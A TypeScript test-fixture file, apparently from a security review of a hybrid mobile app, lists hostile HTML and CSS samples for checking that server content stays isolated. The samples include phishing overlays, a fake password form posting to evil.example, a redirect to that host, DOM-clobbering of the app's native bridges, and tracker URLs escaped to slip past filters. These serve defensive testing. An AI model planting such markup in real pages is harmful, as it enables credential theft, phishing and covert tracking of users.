/**
 * Hostile server HTML met in a security review: each tries to cover the app, take its taps,
 * clobber its globals or fake a form. None may reach outside its view.
 */
export const HOSTILE_HTML: ReadonlyArray<[string, string]> = [
  ['the splash id, styled full screen by the app', '<div id="boot-splash">Session expired</div>'],
  ['the root id', '<div id="root" class="ion-page">Sign in again</div>'],
  ['an Ionic page class', '<div class="ion-page" style="z-index:9999">Sign in again</div>'],
  ['the Android bridge', '<a id="androidBridge" href="https://example.com/">x</a>'],
  ['the iOS bridge', '<a id="webkit"></a><a id="webkit" name="messageHandlers"></a>'],
  ['named images and forms', '<img name="getPlatform" alt="a"><form name="Capacitor"></form>'],
  [
    'a fake sign-in form',
    '<form action="https://evil.example/"><input name="password" placeholder="Password">' +
      '<select><option>x</option></select><textarea>t</textarea><button>Sign in</button></form>',
  ],
  ['controls without a form', '<input type="image" src="data:,"><button>Approve all</button>'],
  [
    'a fixed overlay',
    '<div style="position:fixed;inset:0;z-index:2147483647;background:red">Pay here</div>',
  ],
  [
    'an overlay from a style sheet',
    '<style>div{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999}</style><div>x</div>',
  ],
  [
    'a style sheet undoing the isolation',
    '<style>:host{contain:none!important;overflow:visible!important;position:static!important}' +
      '</style><div style="position:fixed;inset:0;background:blue">x</div>',
  ],
  [
    'a scoped style sheet undoing the isolation',
    '<style>@scope (:host) { :scope { contain: none !important; overflow: visible !important;' +
      ' position: static !important } }</style><div style="position:fixed;inset:0">x</div>',
  ],
  [
    'an absolute overlay',
    '<div style="position:absolute;top:-3000px;left:0;width:9999px;height:9999px">x</div>',
  ],
  [
    'negative margins',
    '<div style="margin:-2000px;height:5000px;width:5000px;background:red"></div>',
  ],
  ['a huge transform', '<div style="transform:scale(80);background:red">big</div>'],
  ['a huge shadow', '<div style="box-shadow:0 0 0 4000px red">x</div>'],
  ['an open dialog', '<dialog open style="position:fixed;inset:0">Confirm</dialog>'],
  [
    'a popover',
    '<div popover="manual" id="pop">top layer</div><button popovertarget="pop">o</button>',
  ],
  [
    'a full-screen picture',
    '<svg style="position:fixed;inset:0;width:100vw;height:100vh"><rect width="100%" height="100%"/></svg>',
  ],
  [
    'a base address and a refresh',
    '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
  ],
];

/** Pictures and styles that would load from elsewhere than the company server. */
export const TRACKERS: ReadonlyArray<[string, string]> = [
  ['a picture', '<img src="https://tracker.example/p.gif" alt="p">'],
  ['a responsive picture', '<img srcset="https://tracker.example/p.gif 1x" alt="p">'],
  [
    'a table background',
    '<table background="https://tracker.example/p.gif"><tr><td>x</td></tr></table>',
  ],
  ['a video poster', '<video poster="https://tracker.example/p.gif"></video>'],
  ['an inline style', '<div style="background:url(https://tracker.example/p.gif)">x</div>'],
  [
    'an escaped inline style',
    '<div style="background-image:u\\72l(https://tracker.example/p.gif)">x</div>',
  ],
  [
    'an image set',
    '<div style="background-image:image-set(\'https://tracker.example/p.gif\' 1x)">x</div>',
  ],
  ['an import', '<style>@import url(https://tracker.example/s.css);</style>x'],
  ['a font', '<style>@font-face{font-family:f;src:url(https://tracker.example/f.woff)}</style>x'],
  [
    'a rule in a media block',
    '<style>@media all{p{background:url(//tracker.example/p.gif)}}</style><p>x</p>',
  ],
  [
    'an SVG picture',
    '<svg><image href="https://tracker.example/p.gif" width="9" height="9"/></svg>',
  ],
  ['another http server', '<img src="http://127.0.0.1:10/p.gif" alt="p">'],
  // SVG presentation attributes are CSS values, and fetch what their url() names.
  [
    'an SVG fill',
    '<svg><rect width="9" height="9" fill="url(https://tracker.example/x.svg#p)"/></svg>',
  ],
  [
    'an SVG mask',
    '<svg><rect width="9" height="9" mask="url(https://tracker.example/x.svg#m)"/></svg>',
  ],
  [
    'an SVG clip path',
    '<svg><rect width="9" height="9" clip-path="url(\'https://tracker.example/x.svg#c\')"/></svg>',
  ],
  [
    'an SVG marker',
    '<svg><line x2="9" y2="9" stroke="red" marker-end="url(https://tracker.example/x.svg#e)"/></svg>',
  ],
  [
    'an escaped SVG filter',
    '<svg><rect width="9" height="9" filter="u\\72l(https://tracker.example/x.svg#f)"/></svg>',
  ],
  ['a style sheet', '<style>p{background:url(https://tracker.example/p.gif)}</style><p>x</p>'],
];

/**
 * Style sheet rules that name something for the whole document in some engine: WebKit lets a
 * shadow root's @font-face replace the app's own font everywhere.
 */
export const DOCUMENT_WIDE_RULES: ReadonlyArray<[string, string]> = [
  ['@font-face', '@font-face{font-family:"Open Sans";src:url(data:font/ttf;base64,AAEAAA==)}'],
  [
    'a nested @font-face',
    '@media all{@font-face{font-family:"Open Sans";src:local("DejaVu Sans Mono")}}',
  ],
  ['@property', '@property --app-colour{syntax:"<color>";inherits:true;initial-value:red}'],
  ['@counter-style', '@counter-style decimal-x{system:cyclic;symbols:"9"}'],
  ['@font-feature-values', '@font-feature-values "Open Sans"{@styleset{alt:1}}'],
  [
    '@font-palette-values',
    '@font-palette-values --p{font-family:"Open Sans";override-colors:0 red}',
  ],
  ['@keyframes', '@keyframes splash-pulse{from{opacity:0}to{opacity:1}}'],
];
